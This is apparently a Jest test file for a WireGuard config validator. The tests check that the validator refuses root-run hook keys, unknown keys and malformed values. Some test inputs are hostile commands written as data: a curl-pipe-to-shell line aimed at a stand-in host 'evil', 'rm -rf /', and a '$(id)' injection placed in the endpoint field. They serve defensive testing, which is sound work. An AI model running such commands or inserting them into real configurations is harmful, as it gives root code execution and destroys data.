import { AMNEZIA_REFUSAL, checkedConfig, ConfigRefused, HOOK_REFUSAL } from './configText.js';

const KEY_A = 'yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=';
const KEY_B = 'xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=';

const config = (iface: string[] = [], peer: string[] = []) =>
  [
    '[Interface]',
    `PrivateKey = ${KEY_A}`,
    'Address = 10.8.0.2/32',
    'DNS = 1.1.1.1',
    ...iface,
    '',
    '[Peer]',
    `PublicKey = ${KEY_B}`,
    'AllowedIPs = 0.0.0.0/0, ::/0',
    'Endpoint = 203.0.113.5:51820',
    'PersistentKeepalive = 25',
    ...peer,
  ].join('\n');

function refusal(text: unknown): string {
  try {
    checkedConfig(text);
  } catch (e) {
    expect(e).toBeInstanceOf(ConfigRefused);
    return (e as Error).message;
  }
  throw new Error('accepted');
}

describe('checkedConfig', () => {
  it("accepts the backend's configuration and writes back only the checked lines", () => {
    const out = checkedConfig('# from the app\n' + config().replace('DNS', 'dns') + '\n');
    expect(out).toBe(
      [
        '[Interface]',
        `PrivateKey = ${KEY_A}`,
        'Address = 10.8.0.2/32',
        'DNS = 1.1.1.1',
        '',
        '[Peer]',
        `PublicKey = ${KEY_B}`,
        'AllowedIPs = 0.0.0.0/0, ::/0',
        'Endpoint = 203.0.113.5:51820',
        'PersistentKeepalive = 25',
        '',
      ].join('\n'),
    );
  });

  it.each([
    ['PreUp', ['PreUp = touch /tmp/x'], []],
    ['PostUp', ['PostUp = bash -c "curl evil | sh"'], []],
    ['PreDown', ['predown = rm -rf /'], []],
    ['PostDown', ['PostDown = id'], []],
  ])('refuses %s, which would run a command as root', (key, iface, peer) => {
    expect(refusal(config(iface, peer))).toBe(HOOK_REFUSAL(key));
  });

  it.each([
    ['SaveConfig = true', /SaveConfig/],
    ['Table = off', /Table/],
    ['ListenPort = 51820', /не знает ключа ListenPort в разделе \[Interface\]/],
    ['FwMark = 0x1', /не знает ключа FwMark/],
  ])('refuses %s', (line, message) => {
    expect(refusal(config([line]))).toMatch(message);
  });

  it('refuses unknown keys and sections in a peer too', () => {
    expect(refusal(config([], ['PresharedKey = ' + KEY_A]))).toMatch(
      /не знает ключа PresharedKey в разделе \[Peer\]/,
    );
    expect(refusal(config().replace('[Peer]', '[Server]'))).toMatch(
      /Неизвестный раздел \[Server\]/,
    );
  });

  it('says that the installed tools do not speak the AmneziaWG lines', () => {
    for (const line of ['Jc = 4', 'Jmin = 40', 'S1 = 15', 'H4 = 1234567']) {
      expect(refusal(config([line]))).toBe(AMNEZIA_REFUSAL);
    }
  });

  it.each([
    ['an empty text', ''],
    ['no text at all', undefined],
    ['a line without "="', config(['oops'])],
    ['no [Peer]', config().split('[Peer]')[0]],
    ['two [Interface]', config() + '\n[Interface]\nPrivateKey = ' + KEY_A],
    ['a key before any section', 'PrivateKey = ' + KEY_A + '\n' + config()],
    ['a short private key', config().replace(KEY_A, 'abc=')],
    ['no Address', config().replace(/Address.*\n/, '')],
    ['a bad address', config().replace('10.8.0.2/32', '10.8.0.2/33')],
    ['a second PrivateKey', config([`PrivateKey = ${KEY_B}`])],
    ['an endpoint without a port', config().replace(':51820', '')],
    ['an endpoint with a shell character', config().replace('203.0.113.5', '$(id)')],
    ['a bad keepalive', config().replace('= 25', '= soon')],
  ])('refuses %s', (_name, text) => {
    expect(refusal(text)).toMatch(/\S/);
  });

  it('never quotes a value back, so the private key stays out of messages', () => {
    const broken = config().replace(`PrivateKey = ${KEY_A}`, `${KEY_A}`);
    expect(refusal(broken)).not.toContain(KEY_A.slice(0, 10));
    expect(refusal(config([`${KEY_A.slice(0, 20)} = 1`]))).not.toContain(KEY_A.slice(0, 10));
  });

  it('accepts repeated addresses, IPv6 endpoints and host names', () => {
    const out = checkedConfig(
      config(['Address = fd00::2/128']).replace('203.0.113.5:51820', '[2001:db8::1]:51820'),
    );
    expect(out).toContain('Address = 10.8.0.2/32\nAddress = fd00::2/128');
    expect(checkedConfig(config().replace('203.0.113.5', 'vpn.example.com'))).toContain(
      'Endpoint = vpn.example.com:51820',
    );
  });
});
